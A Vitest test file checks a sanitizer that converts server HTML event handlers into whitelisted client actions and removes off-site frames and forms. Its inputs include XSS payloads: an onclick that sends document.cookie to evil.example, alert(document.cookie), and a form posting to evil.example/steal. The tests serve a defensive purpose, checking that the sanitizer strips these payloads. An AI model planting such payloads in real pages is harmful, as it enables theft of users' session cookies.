// @vitest-environment happy-dom
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { useClientActions } from '../../src/ui/client-catalogue';
import { appendServerHtml, sanitizeServerHtml, setServerHtml } from '../../src/ui/server-html';

/**
 * Puts server-style markup through the sanitizer into a happy-dom page, then checks what is left
 * in the DOM and which client actions run. The handlers registered before each test push their
 * name and arguments onto one shared array, so a test reads both the calls and their order from
 * it. Events are really dispatched and must bubble up to the document handed to useClientActions.
 */
const calls: unknown[][] = [];
/**
 * Makes a handler that logs its name before its arguments: partnership('newpledge') adds
 * ['partnership', 'newpledge'].
 */
const record =
  (name: string) =>
  (...args: unknown[]) =>
    calls.push([name, ...args]);

beforeEach(() => {
  // Emptied in place, because the recorders push to this same array.
  calls.length = 0;
  document.body.replaceChildren();
  // The tests rely on these three names being registered and on alert, fetch and open being
  // absent.
  useClientActions(
    {
      partnership: record('partnership'),
      myGenericForm: record('myGenericForm'),
      logout: record('logout'),
    },
    document,
  );
});

/**
 * The element is attached to the body because events on a detached element would never reach a
 * listener on the document.
 */
const region = () => {
  const el = document.createElement('div');
  document.body.append(el);
  return el;
};

describe('server HTML', () => {
  it('keeps catalogued handlers as data and runs them from the one listener, with event and this', () => {
    const el = region();
    setServerHtml(
      el,
      `<a href="#" id="p" onclick="partnership('newpledge')">Pledge</a>` +
        `<form id="f" onsubmit="myGenericForm(event, 'form7')"><button>Send</button></form>` +
        `<div id="outer" onclick="logout()"><span id="inner" onclick="partnership(this)">x</span></div>`,
    );
    expect(el.querySelector('[onclick], [onsubmit]')).toBeNull();
    expect(el.querySelector('#p')?.getAttribute('data-action-click')).toBe(
      "partnership('newpledge')",
    );

    (el.querySelector('#p') as HTMLElement).click();
    // The event is kept in a variable so the recorded argument can be compared with it; without
    // bubbles it would stop at the form.
    const submit = new Event('submit', { bubbles: true, cancelable: true });
    el.querySelector('#f')?.dispatchEvent(submit);
    (el.querySelector('#inner') as HTMLElement).click();

    // The click on #inner accounts for the last two entries: its own action runs first and
    // receives the span as this, then the surrounding div's logout runs.
    expect(calls).toEqual([
      ['partnership', 'newpledge'],
      ['myGenericForm', submit, 'form7'],
      ['partnership', el.querySelector('#inner')],
      ['logout'],
    ]);
  });

  it('drops a handler that is anything but catalogued calls, whole, with one warning per fragment', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const el = region();
    // Handler a begins with a catalogued logout(), but the fetch after it costs the whole
    // attribute, so the later click records nothing rather than ['logout'].
    setServerHtml(
      el,
      `<a id="a" onclick="logout(); fetch('https://evil.example?'+document.cookie)">x</a>` +
        `<a id="b" onclick="alert(1)">y</a><a id="c" onchange="open('x')">z</a>`,
    );
    expect(
      el.querySelectorAll('[data-action-click], [data-action-change], [onclick]'),
    ).toHaveLength(0);
    // Three handlers are dropped in one setServerHtml call, yet only one warning is expected.
    expect(warn).toHaveBeenCalledTimes(1);
    (el.querySelector('#a') as HTMLElement).click();
    expect(calls).toEqual([]);
  });

  it('a forged action attribute is read by the same rules', () => {
    const el = region();
    // Here the data attribute arrives ready-made instead of coming from an onclick. Only logout()
    // names a catalogued action, so two clicks leave one call.
    setServerHtml(
      el,
      `<a id="a" data-action-click="alert(document.cookie)">x</a><a id="b" data-action-click="logout()">y</a>`,
    );
    (el.querySelector('#a') as HTMLElement).click();
    (el.querySelector('#b') as HTMLElement).click();
    expect(calls).toEqual([['logout']]);
  });

  it('keeps frames of the deployment and forms posting to the app, drops the others', () => {
    const el = region();
    setServerHtml(
      el,
      '<iframe id="own" src="/images/live-frame.svg"></iframe>' +
        '<iframe id="yt" src="https://www.youtube.com/embed/x" allowfullscreen></iframe>' +
        '<iframe id="empty"></iframe>' +
        '<iframe id="evil" src="https://evil.example/"></iframe>' +
        '<form id="here" action="/app/appprocess.php"></form>' +
        '<form id="away" action="https://evil.example/steal"><input name="x"></form>',
    );
    // The ids come in document order. The relative frame, the YouTube embed, the frame without a
    // src and the relative form action stay; both elements pointing at evil.example go.
    expect(Array.from(el.querySelectorAll('iframe, form'), (e) => e.id)).toEqual([
      'own',
      'yt',
      'empty',
      'here',
    ]);
    expect(el.querySelector('#yt')?.hasAttribute('allowfullscreen')).toBe(true);
  });

  it('fills a select or a table in their own context, appends, and gives sheets safe text', () => {
    const select = document.createElement('select');
    setServerHtml(select, '<option value="KJV">KJV</option><option value="AMP">AMP</option>');
    expect(Array.from(select.options, (o) => o.value)).toEqual(['KJV', 'AMP']);
    const el = region();
    setServerHtml(el, '<p>one</p>');
    appendServerHtml(el, '<p>two</p>');
    // Had the append replaced the content, this would read 'two'.
    expect(el.textContent).toBe('onetwo');
    expect(
      sanitizeServerHtml(`<b onclick="logout()">Hi</b><a href="javascript:alert(1)">x</a>`),
    ).toBe(`<b data-action-click="logout()">Hi</b><a>x</a>`);
  });

  it("names a fragment's unlabelled fields from their row or placeholder as it goes in", () => {
    const el = region();
    setServerHtml(
      el,
      '<form onsubmit="myGenericForm(event, \'3\')"><ul><li class="item-content item-input">' +
        '<div class="item-inner"><div class="item-title item-label">Team</div>' +
        '<div class="item-input-wrap"><select name="team"><option>Choir</option></select>' +
        '</div></div></li><li class="item-content item-input"><div class="item-inner">' +
        '<div class="item-title item-label">Password</div><div class="item-input-wrap">' +
        '<input type="password" placeholder="Your password" /></div>' +
        '<label><input type="checkbox" />Show Password</label></div></li></ul>' +
        '<input type="text" name="note" placeholder="A note" /></form>',
    );
    // The password field has both a row title and a placeholder, and the title wins. The checkbox
    // has a wrapping label already, so it gets no aria-label, and the note field outside the rows
    // falls back to its placeholder.
    expect(
      Array.from(el.querySelectorAll('select, input'), (f) => f.getAttribute('aria-label')),
    ).toEqual(['Team', 'Password', null, 'A note']);
  });
});
